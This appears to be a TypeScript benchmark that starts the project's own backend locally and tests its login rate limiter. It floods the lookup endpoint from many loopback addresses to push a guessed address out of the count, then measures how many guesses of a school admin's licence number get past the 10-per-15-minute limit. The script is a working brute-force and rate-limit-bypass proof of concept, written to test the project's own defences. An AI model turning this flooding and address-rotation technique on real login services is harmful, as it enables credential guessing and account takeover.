// Guesses of one school's licence number while others flood the login lookup
// with failed lookups of throw-away e-mail addresses, 30 from each loopback
// address (the per-address limit), to push the guessed address out of the
// count. Prints how many guesses of that address were looked up, and what
// that makes in the 15-minute window. The backend runs as `npm run server`
// starts it.
//
//   npx tsx bench/login-flood.ts [seconds=40] [parallel=64]
import http from 'node:http';
import { mkdtempSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import { startBackend } from '../server/test/helpers';

const [seconds = 40, parallel = 64] = process.argv.slice(2).map(Number);
const LOGIN = '/us/fullclients/getemailfullclient2';
const TARGET = 'admin@greenfieldschool.in';
const WINDOW_S = 15 * 60;

/** Lookups in a row on one kept-alive connection from `localAddress`; their statuses. */
async function lookups(port: number, localAddress: string, emails: string[]): Promise<number[]> {
  const agent = new http.Agent({ keepAlive: true, maxSockets: 1, localAddress });
  const statuses: number[] = [];
  try {
    for (const email of emails) {
      const query = new URLSearchParams({ email, regnum: `GPS-TS09-${Math.floor(Math.random() * 10_000)}` });
      statuses.push(
        await new Promise<number>((resolve) => {
          http
            .get({ host: '127.0.0.1', port, path: `${LOGIN}?${query}`, agent }, (res) => {
              res.resume();
              res.on('end', () => resolve(res.statusCode ?? 0));
            })
            .on('error', () => resolve(0));
        }),
      );
    }
  } finally {
    agent.destroy();
  }
  return statuses;
}

async function main() {
  const dir = mkdtempSync(path.join(os.tmpdir(), 'quorvane-flood-'));
  const backend = await startBackend(dir);
  const port = Number(new URL(backend.url).port);
  let next = 0;
  let flooded = 0;
  let guessed = 0;
  let refusedGuesses = 0;
  // 127.0.0.0/8 has room for all, one per batch of 30 and one per guess.
  const addressOf = (n: number) => `127.${1 + (n >> 16)}.${(n >> 8) & 255}.${n & 255}`;
  const until = Date.now() + seconds * 1000;
  try {
    const guesser = (async () => {
      // From an address of its own each time, every 50 ms.
      while (Date.now() < until) {
        const [status] = await lookups(port, addressOf(next++), [TARGET]);
        if (status === 200) guessed++;
        else refusedGuesses++;
        await new Promise((resolve) => setTimeout(resolve, 50));
      }
    })();
    const workers = Array.from({ length: parallel }, async () => {
      while (Date.now() < until) {
        const n = next++;
        const emails = Array.from({ length: 30 }, (_, i) => `flood${n}-${i}@example.com`);
        const statuses = await lookups(port, addressOf(n), emails);
        flooded += statuses.filter((s) => s === 200).length;
      }
    });
    await Promise.all([guesser, ...workers]);
    console.log(`${seconds} s: ${flooded} failed lookups of throw-away addresses from about ${next} client addresses`);
    console.log(`guesses of ${TARGET} looked up: ${guessed} (${refusedGuesses} refused with 429)`);
    // The first 10 are the window's own; the flood's gain goes on at its rate.
    const inWindow = Math.min(guessed, 10) + (Math.max(0, guessed - 10) * WINDOW_S) / seconds;
    console.log(`that is about ${Math.round(inWindow)} guesses in 15 minutes (the limit: 10)`);
  } finally {
    backend.child.kill('SIGTERM');
    await backend.exited;
    rmSync(dir, { recursive: true, force: true });
  }
}

main().catch((error: unknown) => {
  console.error(error);
  process.exit(1);
});
